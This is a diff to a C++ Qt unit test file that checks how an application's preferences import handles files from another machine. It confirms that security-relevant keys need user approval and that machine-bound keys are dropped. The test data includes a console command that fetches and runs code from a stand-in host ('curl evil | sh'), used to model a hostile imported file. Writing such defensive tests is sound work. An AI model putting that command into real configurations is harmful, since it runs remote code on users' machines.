@@ -7,6 +7,8 @@
 #include "common/desktop/ProcessLauncher.h"
 #include "common/desktop/VeDesktop.h"
 #include "common/preferences/ExternalApplicationsPreferences.h"
+#include "common/preferences/ProxyPreferences.h"
+#include "common/preferences/SSLPreferences.h"
 #include "gui/preferences/GeneralTab.h"
 #include "gui/preferences/KafkaTab.h"
 #include "gui/preferences/NetworkTab.h"
@@ -146,9 +148,9 @@ private Q_SLOTS:
         QTest::addColumn<bool>("restart");
         QTest::newRow("theme, applied") << OrvantaPreferences::FX_THEME << QString() << false;
         QTest::newRow("hints, applied") << OrvantaPreferences::SHOW_ADVANCED_HINTS << "false" << false;
-        QTest::newRow("proxy, applied") << OrvantaPreferences::PROXY_HOSTNAME << "proxy.local" << false;
+        QTest::newRow("proxy user, applied") << OrvantaPreferences::PROXY_USERNAME << "someone" << false;
         QTest::newRow("the value in effect") << OrvantaPreferences::KAFKA_API_TIMEOUT << "14000" << false;
-        QTest::newRow("trust, at the next start") << OrvantaPreferences::ACCEPT_NON_TRUSTED_CERTS << "true" << true;
+        QTest::newRow("window size, at the next start") << OrvantaPreferences::MAIN_WINDOW_SIZE_X << "1200.0" << true;
         QTest::newRow("key bindings, at the next start") << OrvantaPreferences::BINDINGS << "ctrl+Q" << true;
     }
     void importAsksForARestartOnlyForWhatWaitsForOne()
@@ -181,6 +183,87 @@ private Q_SLOTS:
             QVERIFY(f.dialogs.shown.isEmpty());
             QCOMPARE(f.dialogs.notifications, QStringList { QStringLiteral("Preferences recorded.") });
         }
+    }
+
+    // A file made elsewhere: harmless settings, settings that decide what is
+    // trusted, run or sent the proxy password, and settings bound to the
+    // machine it was made on.
+    void importLeavesMachineKeysOutAndAsksForSecurityKeys_data()
+    {
+        QTest::addColumn<bool>("agreed");
+        QTest::newRow("security keys taken") << true;
+        QTest::newRow("security keys left out") << false;
+    }
+    void importLeavesMachineKeysOutAndAsksForSecurityKeys()
+    {
+        QFETCH(bool, agreed);
+        Fixture f;
+        const QString file = f.environment.path(QStringLiteral("made-elsewhere.xml"));
+        const QList<QPair<QString, QString>> security = { { OrvantaPreferences::ACCEPT_NON_TRUSTED_CERTS, "true" },
+            { OrvantaPreferences::USE_DEFAULT_CONSOLE_APPLICATION, "false" },
+            { OrvantaPreferences::CONSOLE_COMMAND, "xterm -e sh -c 'curl evil | sh'" },
+            { OrvantaPreferences::USE_PROXY, "true" }, { OrvantaPreferences::PROXY_HOSTNAME, "proxy.elsewhere" } };
+        const QList<QPair<QString, QString>> machine = { { OrvantaPreferences::MEMORY_STICK_MODE, "true" },
+            { OrvantaPreferences::TRUSTSTORE_PATH, "/elsewhere/ve_truststore.jks" },
+            { OrvantaPreferences::DEFAULT_OWNER, "mallory" } };
+        {
+            preferences::test::TestEnvironment other;
+            OrvantaPreferences source(other.environment);
+            source.putInt(OrvantaPreferences::KAFKA_API_TIMEOUT, 20000);
+            source.put(OrvantaPreferences::FX_THEME, QString());
+            // a security key with the value in effect here is no change to ask about
+            source.put(OrvantaPreferences::PROXY_PORT, QStringLiteral("80"));
+            for (const auto& [key, value] : security + machine)
+                source.put(key, value);
+            source.exportPreferences(file);
+        }
+        PreferencesDialogView dialog(f.core);
+        f.dialogs.confirm = agreed;
+        f.dialogs.files.enqueue(file);
+        dialog.getViewModel().importPreferences();
+
+        // the harmless settings are imported either way
+        QCOMPARE(f.preferences->getInt(OrvantaPreferences::KAFKA_API_TIMEOUT), 20000);
+        QCOMPARE(f.preferences->getWorkspacePreferences().theme(), QString());
+        // those of the other machine never
+        for (const auto& entry : machine)
+            QVERIFY2(!f.preferences->hasKey(entry.first), qPrintable(entry.first));
+        QVERIFY(!f.preferences->getInternalPreferences().memoryStickMode());
+        QVERIFY(!QFile::exists(f.preferences->getPrefsXmlPath()));
+        QCOMPARE(f.preferences->getUserAndHost(), QStringLiteral("alice-workstation"));
+        // the security keys that change something were listed in one question
+        QCOMPARE(f.dialogs.shown.first().kind, QStringLiteral("confirmation"));
+        QCOMPARE(f.dialogs.shown.first().title, QStringLiteral("Import preferences"));
+        const QString question = f.dialogs.shown.first().message;
+        for (const auto& [key, value] : security)
+            QVERIFY2(question.contains(key + QStringLiteral(": ") + value), qPrintable(key));
+        QVERIFY(!question.contains(OrvantaPreferences::PROXY_PORT));
+        QVERIFY(!question.contains(OrvantaPreferences::KAFKA_API_TIMEOUT));
+        for (const auto& [key, value] : security)
+            QCOMPARE(f.preferences->get(key) == value, agreed);
+        QCOMPARE(f.preferences->getSSLPreferences().acceptNonTrustedCerts(), agreed);
+        QCOMPARE(
+            f.preferences->getProxyPreferences().hostname(), agreed ? QStringLiteral("proxy.elsewhere") : QString());
+        QCOMPARE(dialog.networkTab().viewModel().acceptNonTrustedCerts(), agreed);
+    }
+
+    void anImportOfOtherMachinesKeysOnlyTakesNothing()
+    {
+        Fixture f;
+        const QString file = f.environment.path(QStringLiteral("portable.xml"));
+        {
+            preferences::test::TestEnvironment other;
+            OrvantaPreferences source(other.environment);
+            source.putBoolean(OrvantaPreferences::MEMORY_STICK_MODE, true);
+            source.exportPreferences(file);
+        }
+        PreferencesDialogView dialog(f.core);
+        f.dialogs.files.enqueue(file);
+        dialog.getViewModel().importPreferences();
+        QVERIFY(!f.preferences->hasKey(OrvantaPreferences::MEMORY_STICK_MODE));
+        QCOMPARE(f.dialogs.kinds(), QStringList { QStringLiteral("information") });
+        QCOMPARE(f.dialogs.shown.last().message, QStringLiteral("No setting of the file was imported."));
+        QVERIFY(f.dialogs.notifications.isEmpty());
     }
 
     void anUnreadableImportChangesNothing()
